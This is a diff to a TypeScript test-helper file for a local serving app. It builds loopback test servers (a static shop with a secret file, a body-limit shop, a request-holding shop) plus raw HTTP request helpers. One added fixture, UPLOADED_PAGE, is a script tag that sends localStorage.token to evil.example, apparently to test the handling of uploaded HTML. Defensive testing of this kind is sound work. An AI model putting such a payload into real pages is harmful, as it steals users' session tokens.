@@ -4,19 +4,25 @@
  * with a file outside the forwarded prefixes; the app listening on loopback; raw requests.
  */
 import http from 'node:http'
+import type { ChildProcess } from 'node:child_process'
 import net, { type AddressInfo } from 'node:net'
 import { mkdirSync, mkdtempSync, readFileSync, statSync, writeFileSync } from 'node:fs'
 import { tmpdir } from 'node:os'
 import { join, normalize } from 'node:path'
-import { serve, type ServerType } from '@hono/node-server'
-import { createServeApp, type ServeOptions } from './app.ts'
+import type { ServeOptions } from './app.ts'
+import { createServeServer } from './listen.ts'
 
 export const SECRET = 'the-admin-secret'
+
+/** A page a member uploaded, kept by the static shop at `attachment/evil.html`. */
+export const UPLOADED_PAGE = '<script>fetch("https://evil.example/?t=" + localStorage.token)</script>'
 
 export interface ShopRequest {
   url: string
   headers: http.IncomingHttpHeaders
   bytes: number
+  /** The connection of the request has closed (answered, or cut by the client). */
+  closed: boolean
 }
 
 export interface StaticShop {
@@ -33,11 +39,15 @@ export async function staticShop(): Promise<StaticShop> {
   writeFileSync(join(dir, 'admin', 'secret.txt'), SECRET)
   writeFileSync(join(dir, 'app', 'index.php'), '{"error":0}')
   writeFileSync(join(dir, 'attachment', 'images', '头像.png'), 'PNG')
+  writeFileSync(join(dir, 'attachment', 'evil.html'), UPLOADED_PAGE)
   const seen: ShopRequest[] = []
   const waiting: { bytes: number; done: () => void }[] = []
   const server = http.createServer((req, res) => {
-    const entry: ShopRequest = { url: req.url ?? '', headers: req.headers, bytes: 0 }
+    const entry: ShopRequest = { url: req.url ?? '', headers: req.headers, bytes: 0, closed: false }
     seen.push(entry)
+    req.on('close', () => {
+      entry.closed = true
+    })
     req.on('data', (chunk: Buffer) => {
       entry.bytes += chunk.length
       for (const w of waiting.filter((x) => entry.bytes >= x.bytes)) w.done()
@@ -79,6 +89,67 @@ export async function staticShop(): Promise<StaticShop> {
   }
 }
 
+/**
+ * A shop whose front server takes at most `limit` bytes of a body: past it, it answers 413
+ * at once and closes the connection, the rest of the upload unread.
+ */
+export async function bodyLimitShop(limit: number): Promise<{ url: string; close(): Promise<void> }> {
+  const server = http.createServer((req, res) => {
+    let bytes = 0
+    req.on('data', (chunk: Buffer) => {
+      bytes += chunk.length
+      if (bytes <= limit || res.headersSent) return
+      res.writeHead(413, { 'content-type': 'text/plain', connection: 'close' }).end('the body limit of the shop')
+    })
+    req.on('error', () => undefined)
+    req.on('end', () => {
+      if (!res.headersSent) res.end('taken')
+    })
+  })
+  await new Promise<void>((r) => server.listen(0, '127.0.0.1', () => r()))
+  return {
+    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/`,
+    close: () => new Promise((r) => {
+      server.close(() => r())
+      server.closeAllConnections()
+    }),
+  }
+}
+
+export interface HoldingShop {
+  url: string
+  /** How many requests have reached the shop so far. */
+  count(): number
+  /** Answers every request held so far, and those that come later at once. */
+  release(): void
+  close(): Promise<void>
+}
+
+/** A shop that holds every request unanswered until `release()`. */
+export async function holdingShop(): Promise<HoldingShop> {
+  let held: (() => void)[] | null = []
+  let count = 0
+  const server = http.createServer((req, res) => {
+    count += 1
+    const answer = () => res.writeHead(200, { 'content-type': 'application/json' }).end('{"error":0}')
+    if (held) held.push(answer)
+    else answer()
+  })
+  await new Promise<void>((r) => server.listen(0, '127.0.0.1', () => r()))
+  return {
+    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/`,
+    count: () => count,
+    release: () => {
+      for (const answer of held ?? []) answer()
+      held = null
+    },
+    close: () => new Promise((r) => {
+      server.close(() => r())
+      server.closeAllConnections()
+    }),
+  }
+}
+
 /** A built app of one page and one hashed bundle file, in a folder of its own. */
 export function distFolder(under?: string): string {
   const base = mkdtempSync(join(tmpdir(), 'serve-test-'))
@@ -95,15 +166,13 @@ export interface Listening {
 }
 
 export async function listen(options: ServeOptions): Promise<Listening> {
-  const app = createServeApp(options)
-  const server: ServerType = await new Promise((resolve) => {
-    const s = serve({ fetch: app.fetch, hostname: '127.0.0.1', port: 0 }, () => resolve(s))
-  })
+  const server = createServeServer(options)
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', () => resolve()))
   return {
     port: (server.address() as AddressInfo).port,
     close: () => new Promise((r) => {
       server.close(() => r())
-      ;(server as http.Server).closeAllConnections?.()
+      server.closeAllConnections()
     }),
   }
 }
@@ -133,3 +202,52 @@ export function rawRequest(port: number, text: string): Promise<RawReply> {
 
 export const rawGet = (port: number, target: string, headers = '') =>
   rawRequest(port, `GET ${target} HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\n${headers}Connection: close\r\n\r\n`)
+
+/**
+ * Sends a POST of `chunks` to the app (chunked unless `headers` declare a length) and resolves
+ * with the status and reply; the client stops sending once the reply has come.
+ */
+export function postBody(port: number, chunks: AsyncIterable<Uint8Array>, headers: Record<string, string> = {}): Promise<{ status: number; body: string }> {
+  return new Promise((resolve, reject) => {
+    let replied = false
+    const req = http.request({ host: '127.0.0.1', port, method: 'POST', path: '/app/index.php?r=util.uploader.upload', headers: { 'content-type': 'application/octet-stream', ...headers } }, (res) => {
+      replied = true
+      let body = ''
+      res.setEncoding('utf8')
+      res.on('data', (d: string) => {
+        body += d
+      })
+      res.on('end', () => resolve({ status: res.statusCode ?? 0, body }))
+    })
+    req.on('error', reject)
+    // A write still under way when the server closes after its reply fails late; that is expected.
+    req.on('socket', (socket) => socket.on('error', () => undefined))
+    void (async () => {
+      for await (const chunk of chunks) {
+        if (req.destroyed || replied) return
+        if (!req.write(chunk)) await new Promise((r) => req.once('drain', r))
+      }
+      req.end()
+    })().catch(() => undefined)
+  })
+}
+
+/**
+ * The port a serve command started as `child` says it listens on; fails when it exits first,
+ * with what it wrote to stderr (when that is piped).
+ */
+export function servePort(child: ChildProcess): Promise<number> {
+  return new Promise((resolve, reject) => {
+    let out = ''
+    let errors = ''
+    child.stderr?.on('data', (d) => {
+      errors += String(d)
+    })
+    child.stdout?.on('data', (d) => {
+      out += String(d)
+      const m = /app listening on http:\/\/127\.0\.0\.1:(\d+)/.exec(out)
+      if (m) resolve(Number(m[1]))
+    })
+    child.on('exit', (code) => reject(new Error(`serve exited with ${code}: ${errors}`)))
+  })
+}
